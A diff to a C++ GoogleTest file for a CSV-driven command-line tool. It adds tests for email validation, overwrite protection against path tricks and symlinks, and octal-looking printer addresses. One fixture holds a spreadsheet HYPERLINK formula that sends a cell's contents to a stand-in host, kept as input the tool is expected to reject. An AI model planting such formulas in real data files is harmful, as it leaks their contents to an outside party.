@@ -2,6 +2,7 @@
 // line with the simulated printer's address, which must not hear a single request.
 #include <gtest/gtest.h>
 
+#include <filesystem>
 #include <fstream>
 
 #include "cli/version.h"
@@ -34,6 +35,9 @@ protected:
         write("duplicate.csv", "홍길동,hong@example.com\n김철수,kim@example.com\n홍길순,HONG@example.com\n");
         write("no_at.csv", "홍길동,hong.example.com\n");
         write("not_a_report.json", "{\"printers\": 3}");
+        write("formula.csv", "=HYPERLINK(\"http://a.example/?\"&B2;\"x\"),b1@example.com\n");
+        std::filesystem::create_symlink(dir.path() / "people.csv", dir.path() / "link.csv");
+        std::filesystem::create_directory(dir.path() / "sub");
     }
     void write(const std::string& name, const std::string& bytes) const {
         std::ofstream(dir.path() / name, std::ios::binary) << bytes;
@@ -109,6 +113,9 @@ INSTANTIATE_TEST_SUITE_P(
                   "(파일을 열 수 없습니다 (일반 파일이 아닙니다))"},
         UsageCase{"rule_of_the_window", run_of({"--csv", "{dir}/no_at.csv"}), "pw\n", 2,
                   "이메일이 이상합니다: hong.example.com"},
+        // A formula's ";" decides the separator of the file it starts: what is left is no address.
+        UsageCase{"formula_left_in_the_email", run_of({"--csv", "{dir}/formula.csv"}), "pw\n", 2,
+                  "이메일이 이상합니다: x),b1@example.com (1행: @ 앞에 쉼표, 괄호, 따옴표가 있습니다)"},
         UsageCase{"duplicate_email", run_of({"--csv", "{dir}/duplicate.csv"}), "pw\n", 2,
                   "같은 이메일이 두 번 이상 있습니다: hong@example.com (1, 3행)\n그래도 실행하려면 "
                   "--allow-duplicates를 주세요."},
@@ -121,6 +128,21 @@ INSTANTIATE_TEST_SUITE_P(
         UsageCase{"report_in_no_folder",
                   run_of({"--csv", "{dir}/people.csv", "--report", "{dir}/none/r.json"}), "pw\n", 2,
                   "--report 파일을 쓸 수 없습니다 (폴더가 없거나 폴더 이름입니다): {dir}/none/r.json"},
+        // Result files never over an input, however the path is spelt.
+        UsageCase{"report_over_the_list",
+                  run_of({"--csv", "{dir}/people.csv", "--report", "{dir}/sub/../people.csv"}), "pw\n", 2,
+                  "--report 파일이 --csv 파일과 같습니다: {dir}/sub/../people.csv"},
+        UsageCase{"receipt_over_the_list_through_a_link",
+                  run_of({"--csv", "{dir}/people.csv", "--receipt", "{dir}/link.csv"}), "pw\n", 2,
+                  "--receipt 파일이 --csv 파일과 같습니다: {dir}/link.csv"},
+        UsageCase{"receipt_over_the_previous_report",
+                  run_of({"--csv", "{dir}/people.csv", "--skip-registered", "{dir}/not_a_report.json",
+                          "--receipt", "{dir}/./not_a_report.json"}),
+                  "pw\n", 2, "--receipt 파일이 --skip-registered 파일과 같습니다: {dir}/./not_a_report.json"},
+        UsageCase{"report_and_receipt_one_file",
+                  run_of({"--csv", "{dir}/people.csv", "--report", "{dir}/out.csv", "--receipt",
+                          "{dir}/sub/../out.csv"}),
+                  "pw\n", 2, "--report와 --receipt가 같은 파일입니다: {dir}/sub/../out.csv"},
         UsageCase{
             "not_a_report",
             run_of({"--csv", "{dir}/people.csv", "--skip-registered", "{dir}/not_a_report.json"}), "pw\n", 2,
@@ -157,11 +179,15 @@ TEST(ListPrinters, OneAddressALineAndNothingForNone) {
     test_support::write_script(bin.path(), "lpstat",
                                "echo 'device for Office: socket://192.168.0.21:9100'\n"
                                "echo 'device for Hall: ipp://10.1.2.3/ipp/print'\n"
+                               "echo 'device for Old: socket://192.168.010.005:9100'\n"
                                "echo 'device for Pdf: cups-pdf:/'\n");
     const auto listed =
         run_cli({.args = {"--list-printers"}, .input = std::nullopt, .env = {{"PATH", bin.path().string()}}});
     EXPECT_EQ(listed.exit_code, 0);
+    // Only what --printer would take: a leading zero is read as octal, another host.
     EXPECT_EQ(listed.out, "10.1.2.3\n192.168.0.21\n");
+    EXPECT_EQ(listed.err,
+              "주의: 프린터 포트 주소를 건너뜀: 192.168.010.005 (앞에 0이 붙은 숫자(8진수로 읽힘))\n");
 
     platform::TempDir empty{"cli-bin-"};
     const auto none = run_cli(
